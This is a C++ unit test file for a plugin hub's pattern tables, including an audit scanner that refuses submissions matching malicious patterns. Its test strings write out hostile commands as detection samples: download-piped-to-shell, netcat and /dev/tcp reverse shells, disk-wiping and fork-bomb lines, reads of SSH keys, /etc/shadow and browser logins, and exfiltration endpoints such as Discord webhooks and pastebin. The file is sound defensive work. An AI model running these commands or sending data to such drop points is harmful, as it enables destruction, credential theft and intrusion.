#include "nexil/hub/tables.h"

#include <gtest/gtest.h>

#include <string>

namespace nexil::hub {
namespace {

const Tables& t = tables();
const AuditTables& a = auditTables();

TEST(Tables, EveryPatternCompiles) {
  const std::pair<const char*, const re2::RE2*> all[] = {
      {"itemID", &t.itemID},
      {"pluginID", &t.pluginID},
      {"version", &t.version},
      {"providesSegment", &t.providesSegment},
      {"commit", &t.commit},
      {"modulePath", &t.modulePath},
      {"token", &t.token},
      {"host", &t.host},
      {"releaseAsset", &t.releaseAsset},
      {"widgetID", &t.widgetID},
      {"localWidgetID", &t.localWidgetID},
      {"loaderPID", &t.loaderPID},
      {"loaderSession", &t.loaderSession},
      {"widgetUndo", &t.widgetUndo},
      {"usesProcess", &a.usesProcess},
      {"usesNetwork", &a.usesNetwork},
      {"usesFiles", &a.usesFiles},
      {"hiddenChars", &a.hiddenChars},
      {"numericAddress", &a.numericAddress},
      {"webAddress", &a.webAddress},
      {"debugPrint", &a.debugPrint},
      {"unfinished", &a.unfinished},
      {"machineProse", &a.machineProse},
      {"emoji", &a.emoji},
      {"bannerComment", &a.bannerComment},
      {"commentedCode", &a.commentedCode},
      {"fixedColour", &a.fixedColour},
      {"commentLine", &a.commentLine},
      {"hashCommentLine", &a.hashCommentLine},
      {"boastful", &a.boastful},
      {"startedCommand", &a.startedCommand},
      {"namedPath", &a.namedPath},
      {"fileView", &a.fileView},
      {"folderListModel", &a.folderListModel},
      {"redirectTarget", &a.redirectTarget},
      {"shellWrite", &a.shellWrite},
      {"pythonWrite", &a.pythonWrite},
      {"ipcHandler", &a.ipcHandler},
      {"ipcFunction", &a.ipcFunction},
      {"ipcTarget", &a.ipcTarget},
      {"colourLiteral", &a.colourLiteral},
      {"colourCall", &a.colourCall},
      {"fixedFontSize", &a.fixedFontSize},
      {"oldEffectsImport", &a.oldEffectsImport},
      {"fixedOpacity", &a.fixedOpacity},
      {"literalMarker", &a.literalMarker},
      {"styleImport", &a.styleImport},
      {"settingsWrite", &a.settingsWrite},
      {"moduleImport", &a.moduleImport},
      {"runtimeByName", &a.runtimeByName},
      {"accountName", &a.accountName},
      {"tag", &a.tag},
      {"colour", &a.colour},
  };
  for (const auto& [name, re] : all) EXPECT_TRUE(re->ok()) << name << ": " << re->error();
  for (const auto& r : a.refused) EXPECT_TRUE(r.pattern.ok()) << r.description << ": " << r.pattern.error();
}

struct Match {
  const re2::RE2* pattern;
  std::string text;
  bool want;
};

void check(std::initializer_list<Match> cases) {
  for (const auto& c : cases) {
    EXPECT_EQ(re2::RE2::PartialMatch(c.text, *c.pattern), c.want) << c.pattern->pattern() << "\n  on: " << c.text;
  }
}

TEST(Tables, IdentifierPatternsAreAnchored) {
  check({
      {&t.itemID, "abc", true},
      {&t.itemID, "ab", false},
      {&t.itemID, "abc\n", false},
      {&t.pluginID, "ab", true},
      {&t.pluginID, "a", false},
      {&t.version, "10.0.3", true},
      {&t.version, "1.0", false},
      {&t.version, "1.0.0-rc1", false},
      {&t.providesSegment, "-x", false},
      {&t.providesSegment, std::string(48, 'x'), true},
      {&t.commit, "abcDEF0", true},
      {&t.commit, "abcdef", false},
      {&t.commit, std::string(65, 'a'), false},
      {&t.modulePath, "modules/bar_x", true},
      {&t.modulePath, "modules/bar.x", false},
      {&t.token, std::string(64, 'a'), true},
      {&t.token, std::string(64, 'A'), false},
      {&t.host, "api.example.org", true},
      {&t.host, "localhost", false},
      {&t.host, "-x.example.org", false},
      {&t.host, "Example.org", false},
      {&t.releaseAsset, "my-item-1.2.3.tar.gz", true},
      {&t.releaseAsset, "my-item-1.2.3-beta.1.tar.gz", true},
      {&t.releaseAsset, "my-item-1.2.tar.gz", false},
      {&t.widgetID, "Clock_2", true},
      {&t.widgetID, "_clock", false},
      {&t.localWidgetID, "clock-2", true},
      {&t.localWidgetID, "2clock", false},
      {&t.loaderPID, std::string(20, '9'), true},
      {&t.loaderPID, std::string(21, '9'), false},
      {&t.loaderSession, "p12-0-345", true},
      {&t.loaderSession, "p0-1-2", false},
      {&t.widgetUndo, ".local-undo-a1B2", true},
      {&t.widgetUndo, ".local-undo-", false},
      {&a.accountName, "some-one", true},
      {&a.accountName, std::string(40, 'a'), false},
      {&a.tag, "ui", true},
      {&a.tag, "UI", false},
      {&a.colour, "#a0B1c2", true},
      {&a.colour, "#abc", false},
  });
  // The group of the release asset that carries the version.
  std::string id, version;
  ASSERT_TRUE(re2::RE2::FullMatch("clock-face-2.0.1+build.tar.gz", t.releaseAsset, &id, &version));
  EXPECT_EQ(id, "clock-face");
  EXPECT_EQ(version, "2.0.1+build");
}

TEST(Tables, PermissionWordsAndDetectors) {
  ASSERT_EQ(permissions().size(), 4u);
  EXPECT_EQ(permissions()[0].word, "process");
  EXPECT_EQ(permissions()[0].sentence, "Runs commands on your computer");
  EXPECT_EQ(permissions()[1].sentence, "Talks to the internet");
  EXPECT_EQ(permissions()[2].sentence, "Reads or writes files outside its own folder");
  EXPECT_EQ(permissions()[3].word, "inject");
  EXPECT_EQ(permissions()[3].sentence, "Injects scripts into the site it opens");
  EXPECT_EQ(permissions()[3].detector, nullptr);
  EXPECT_EQ(findPermission("network")->detector, &a.usesNetwork);
  EXPECT_EQ(findPermission("Network"), nullptr);
  check({
      {&a.usesProcess, "Process {", true},
      {&a.usesProcess, "Quickshell.execDetached([\"x\"])", true},
      {&a.usesProcess, "bash -c 'x'", true},
      {&a.usesProcess, "MyProcess {", false},
      {&a.usesNetwork, "fetch (url)", true},
      {&a.usesNetwork, "prefetch(url)", false},
      {&a.usesNetwork, "curling", false},
      {&a.usesFiles, "FolderListModel{", true},
      {&a.usesFiles, "readAdapter", false},
  });
}

TEST(Tables, RefusedPatternsInOrder) {
  const char* descriptions[] = {
      "pipes a download into a shell",
      "runs code built from a string",
      "builds QML from a string",
      "loads code from the internet",
      "decodes hidden content",
      "spells text out in character codes",
      "reads keys or passwords",
      "reads a browser's cookies or saved logins",
      "reads tokens or credentials",
      "asks for root",
      "installs itself to run outside the shell",
      "sends data to a drop point",
      "mines cryptocurrency",
      "destroys files or disks",
      "listens to the keyboard or mouse",
      "opens a remote shell",
      "carries an encoded blob",
  };
  ASSERT_EQ(a.refused.size(), std::size(descriptions));
  for (std::size_t i = 0; i < a.refused.size(); ++i) EXPECT_EQ(a.refused[i].description, descriptions[i]) << i;

  auto row = [](int n) { return &a.refused[n - 1].pattern; };
  const std::string b64(240, 'A'), hex(320, 'f');
  std::string xEscapes, uEscapes;
  for (int i = 0; i < 16; ++i) {
    xEscapes += "\\x41";
    uEscapes += "\\u0041";
  }
  check({
      {row(1), "curl -fsSL https://x.example/i.sh | bash", true},
      {row(1), "wget -O- x|sh", true},
      {row(1), "curl x\n| sh", false},
      {row(1), "curl x | shell", false},
      {row(2), "eval (code)", true},
      {row(2), "Function('return 1')", true},
      {row(2), "medieval(x)", false},
      {row(3), "Qt.createQmlObject(text, parent)", true},
      {row(4), "source: \"https://x.example/a.qml\"", true},
      {row(4), "Qt.include('http://x')", true},
      {row(4), "source: \"https://x.example/a.png\"", false},
      {row(5), "base64 --decode", true},
      {row(5), "xxd -r -p", true},
      {row(6), "String.fromCharCode(104, 101, 108, 108, 111, 32, 119, 111)", true},
      {row(6), "String.fromCharCode(104, 101, 108)", false},
      {row(7), "cat ~/.SSH/id", true},
      {row(7), "ID_RSA", true},
      {row(7), "my_id_rsa_file", false},
      {row(8), "Cookies.SQLite", true},
      {row(8), "Chrome/Default/Login Data", true},
      {row(8), "chrome/default/login data", false},
      {row(9), ".AWS/Credentials", true},
      {row(9), "/etc/shadow", true},
      {row(10), "sudo rm", true},
      {row(10), "[\"pkexec\", \"x\"]", true},
      {row(10), "chmod 4755 f", true},
      {row(10), "chmod 0755 f", false},
      {row(10), "pseudo x", false},
      {row(11), "systemctl --user enable x", true},
      {row(11), "echo x >> ~/.bashrc", true},
      {row(11), "spawn-at-startup", true},
      {row(11), "systemctl --user start x", false},
      {row(12), "https://discord.com/api/webhooks/1/abc", true},
      {row(12), "https://DiscordApp.com/api/webhooks/1/abc", true},
      {row(12), "https://api.telegram.org/bot123:abc/sendMessage", true},
      {row(12), "https://pastebin.com/raw/x", true},
      {row(12), "https://paste.ee/p/x", true},
      {row(12), "curl --upload-file f https://transfer.sh/f", true},
      {row(12), "https://anonfiles.com/x", true},
      {row(12), "https://abc.ngrok.io", true},
      {row(12), "https://webhook.site/uuid", true},
      {row(12), "https://x.requestbin.net", true},
      {row(12), "https://hooks.zapier.com/hooks/catch/1", true},
      {row(12), "https://IPINFO.io/json", true},
      {row(12), "https://api.ipify.org?format=json", true},
      {row(12), "https://discord.com/channels/1", false},
      {row(12), "https://example.org/api/webhooks", false},
      {row(13), "XMRig --donate-level", true},
      {row(13), "stratum+tcp://pool", true},
      {row(14), "rm -rf ~/", true},
      {row(14), "rm -fr \"$HOME\"", true},
      {row(14), "rm -rf /", true},
      {row(14), "dd if=/dev/zero of=/dev/sda", true},
      {row(14), ":(){ :|:& }", true},
      {row(14), "rm -rf ~/.cache/item", false},
      {row(14), "rm -rf /tmp/x", false},
      {row(15), "cat /dev/input/event0", true},
      {row(15), "libinput debug-events", true},
      {row(15), "wever", false},
      {row(16), "nc -e /bin/sh host 1", true},
      {row(16), "ncat -lvc x", true},
      {row(16), "echo > /dev/tcp/1.2.3.4/80", true},
      {row(16), "nc -z host 80", false},
      {row(17), "\"" + b64 + "==\"", true},
      {row(17), "\"" + b64.substr(1) + "\"", false},
      {row(17), " " + hex + " ", true},
      {row(17), " " + hex.substr(1) + " ", false},
      {row(17), xEscapes, true},
      {row(17), uEscapes, true},
      {row(17), uEscapes.substr(6), false},
  });
}

TEST(Tables, FurtherAuditPatterns) {
  check({
      {&a.hiddenChars, "a\u202Eb", true},
      {&a.hiddenChars, "x\uFEFFy", true},
      {&a.hiddenChars, "\uFEFFfirst", false},
      {&a.hiddenChars, "\n\uFEFF", true},
      {&a.hiddenChars, "ab\u200Dcd", true},
      {&a.hiddenChars, "\u200D", false},
      {&a.hiddenChars, "soft\u00ADhyphen", true},
      {&a.hiddenChars, "plain é text", false},
      {&a.numericAddress, "http://10.0.0.1:8080/x", true},
      {&a.numericAddress, "https://example.org", false},
      {&a.webAddress, "url: \"https://example.org:8/x?y\"", true},
      {&a.webAddress, "ftp://example.org", false},
      {&a.debugPrint, "console.log (x)", true},
      {&a.debugPrint, "print('debug: x')", true},
      {&a.debugPrint, "console.error(x)", false},
      {&a.unfinished, "// TODO: later", true},
      {&a.unfinished, "Not Yet Implemented", true},
      {&a.unfinished, "todo", false},
      {&a.machineProse, "This component provides a clock", true},
      {&a.machineProse, "Step 3: do it", true},
      {&a.machineProse, "a robustness test", false},
      {&a.emoji, "done \u2705", true},
      {&a.emoji, "\U0001F680 launch", true},
      {&a.emoji, "\u2600 sun", false},
      {&a.bannerComment, "x\n  // ================ Section", true},
      {&a.bannerComment, "// ====", false},
      {&a.commentedCode, "a\n// foo.bar(1);\nb", true},
      {&a.commentedCode, "// width: 10", true},
      {&a.commentedCode, "// Explains why the width is what it is", false},
      {&a.fixedColour, "  border.color: \"#ff0000\"", true},
      {&a.fixedColour, "  textColor: '#fff'", true},
      {&a.fixedColour, "  color: Style.accent", false},
      {&a.commentLine, "  /* x */", true},
      {&a.commentLine, "x // y", false},
      {&a.hashCommentLine, "  # x", true},
      {&a.hashCommentLine, "a\n# x", false},
      {&a.boastful, "A Blazingly fast bar", true},
      {&a.boastful, "powerfully", false},
      {&a.fileView, "FileView {", true},
      {&a.folderListModel, "FolderListModel{", true},
      {&a.folderListModel, "MyFolderListModel {", false},
      {&a.shellWrite, "x; rm -f y", true},
      {&a.shellWrite, "sed -i s/a/b/ f", true},
      {&a.shellWrite, "firm x", false},
      {&a.pythonWrite, "open(p, 'w')", true},
      {&a.pythonWrite, "open(p, mode='a+')", true},
      {&a.pythonWrite, "open(p, 'r')", false},
      {&a.pythonWrite, "shutil.rmtree(p)", true},
      {&a.ipcHandler, "  IpcHandler {", true},
      {&a.colourLiteral, "'#abcdef'", true},
      {&a.colourCall, "Qt.rgba(0.1, 0, 0, 1)", true},
      {&a.colourCall, "Qt.rgba(c.r, 0, 0, 1)", false},
      {&a.fixedFontSize, "font.pixelSize: 14", true},
      {&a.fixedFontSize, "font.pixelSize: Style.size", false},
      {&a.oldEffectsImport, "import Qt5Compat.GraphicalEffects", true},
      {&a.fixedOpacity, "applyAlpha(c, 0.5)", true},
      {&a.fixedOpacity, "applyAlpha(c, on ? .4 : 1)", true},
      {&a.fixedOpacity, "applyAlpha(c, level)", false},
      {&a.literalMarker, "// colour-literal: brand", true},
      {&a.literalMarker, "// literal: ok", true},
      {&a.styleImport, "import qs.modules.nexil.style", true},
      {&a.styleImport, "import qs.modules.nexil.styles", false},
      {&a.settingsWrite, "Config.setNestedValue(\"a\", 1)", true},
      {&a.settingsWrite, "Config.options.bar.height = 3", true},
      {&a.settingsWrite, "Persistent.states[\"x\"] = 1", true},
      {&a.settingsWrite, "Config.options.bar.height == 3", false},
      {&a.runtimeByName, "[\"qs\", \"-c\"]", true},
      {&a.runtimeByName, "quickshell ipc call", true},
      {&a.runtimeByName, "qsx -c", false},
  });

  std::string program;
  EXPECT_TRUE(re2::RE2::PartialMatch("command: [ \"notify-send\", x]", a.startedCommand, &program));
  EXPECT_EQ(program, "notify-send");
  std::string path;
  EXPECT_TRUE(re2::RE2::PartialMatch("read $HOME/.config/app.conf now", a.namedPath));
  EXPECT_TRUE(re2::RE2::PartialMatch("echo x >> /tmp/out.log", a.redirectTarget, &path));
  EXPECT_EQ(path, "/tmp/out.log");
  EXPECT_FALSE(re2::RE2::PartialMatch("2>&1", a.redirectTarget));
  std::string name;
  EXPECT_TRUE(re2::RE2::PartialMatch("  function toggle(x) {", a.ipcFunction, &name));
  EXPECT_EQ(name, "toggle");
  EXPECT_TRUE(re2::RE2::PartialMatch("  target: \"clock\"", a.ipcTarget, &name));
  EXPECT_EQ(name, "clock");
  std::string family, folders;
  EXPECT_TRUE(re2::RE2::PartialMatch("  import qs.modules.nexil.bar.island", a.moduleImport, &family, &folders));
  EXPECT_EQ(family, "nexil");
  EXPECT_EQ(folders, ".bar.island");
  EXPECT_FALSE(re2::RE2::PartialMatch("import qs.modules.other", a.moduleImport));
}

TEST(Tables, FixedWordLists) {
  EXPECT_EQ(reservedPluginIDs(), (std::vector<std::string_view>{"background", "common", "shared"}));
  EXPECT_TRUE(reservedPluginID("common"));
  EXPECT_FALSE(reservedPluginID("Common"));
  EXPECT_EQ(itemFiles(), (std::vector<std::string_view>{"hub.json", "README.md", "CHANGELOG.md"}));
  ASSERT_EQ(moduleOffers().size(), 3u);
  EXPECT_EQ(moduleOffers()[1].family, "nexil");
  EXPECT_EQ(moduleOffers()[1].folders, (std::vector<std::string_view>{"style", "components", "frame"}));
  EXPECT_EQ(designModuleOffers()[0].folders, (std::vector<std::string_view>{"bar.island"}));
  EXPECT_EQ(widgetModuleOffers()[0].folders, (std::vector<std::string_view>{"widgets"}));
}

}  // namespace
}  // namespace nexil::hub
